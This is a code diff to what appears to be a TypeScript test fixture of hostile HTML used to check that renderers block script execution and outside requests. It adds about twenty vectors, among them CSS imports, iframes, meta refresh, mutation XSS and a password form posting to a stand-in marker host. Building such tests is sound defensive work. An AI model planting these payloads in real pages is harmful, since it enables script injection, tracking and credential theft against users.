@@ -1,5 +1,12 @@
-/** Hostile markup for the HTML renderers: every vector calls `__xss(id)` in whichever window it reaches. */
+/**
+ * Hostile markup for the HTML renderers: a script vector calls `__xss(id)` in whichever window it reaches; a fetch
+ * vector asks for an address under `XSS_MARKER` (a style sheet, a CSS picture, a form post, a refresh, a frame).
+ */
 const call = (id: number) => `top.__xss(${id})`;
+
+/** The address no rendering may ask for; flows count the requests that reach it. */
+export const XSS_MARKER = 'http://xss-marker.invalid';
+const m = (id: number | string) => `${XSS_MARKER}/${id}`;
 
 export const xssVectors: ReadonlyArray<{ id: number; name: string; html: string }> = [
   ['script tag', `<script>${call(1)}</script>`],
@@ -43,6 +50,29 @@ export const xssVectors: ReadonlyArray<{ id: number; name: string; html: string 
   ['nested comment', `<!--<img src="--><img src=x onerror=${call(33)}//">`],
   ['dom clobbering + onerror', `<form name=__xss><img src=x onerror="${call(34)}"></form>`],
   ['button formaction', `<form><button id=v35 formaction="javascript:${call(35)}">x</button></form>`],
+  ['style import', `<style>@import url(${m(36)});</style><p>x</p>`],
+  ['link stylesheet', `<link rel=stylesheet href="${m(37)}"><p>x</p>`],
+  ['css background picture', `<div style="background-image:url(${m(38)});position:fixed;inset:0">x</div>`],
+  [
+    'password form post',
+    `<form action="${m(39)}" method=post><input name=pw type=password value=secret><button id=v39>登录</button></form>`,
+  ],
+  ['meta refresh outside', `<meta http-equiv="refresh" content="0;url=${m(40)}">`],
+  ['base outside + relative picture', `<base href="${m(41)}/"><img src="p.png"><a href="q">x</a>`],
+  ['object outside', `<object data="${m(42)}"></object>`],
+  ['iframe outside', `<iframe src="${m(43)}"></iframe>`],
+  ['video poster', `<video poster="${m(44)}"></video>`],
+  ['input image', `<input type=image src="${m(45)}">`],
+  ['svg image', `<svg><image href="${m(46)}"/></svg>`],
+  ['table background', `<table background="${m(47)}"><tr><td>x</td></tr></table>`],
+  ['img srcset', `<img srcset="${m(48)} 1x">`],
+  ['embed outside', `<embed src="${m(49)}">`],
+  ['audio outside', `<audio src="${m(50)}" autoplay></audio>`],
+  ['style font face', `<style>@font-face{font-family:x;src:url(${m(51)})}p{font-family:x}</style><p>x</p>`],
+  ['style attribute var', `<p style="--x:url(${m(52)});background:var(--x)">x</p>`],
+  ['javascript in picture', `<img src="javascript:${call(53)}">`],
+  ['form in table', `<table><form action="${m(54)}"><tr><td><button id=v54>x</button></td></tr></form></table>`],
+  ['mutation xss', `<noscript><style></noscript><img src=x onerror="${call(55)}"></style></noscript>`],
 ].map(([name, html], i) => ({ id: i + 1, name: name!, html: html! }));
 
 /** Addresses handed to the web page viewer as its "url": none may load as a page. */
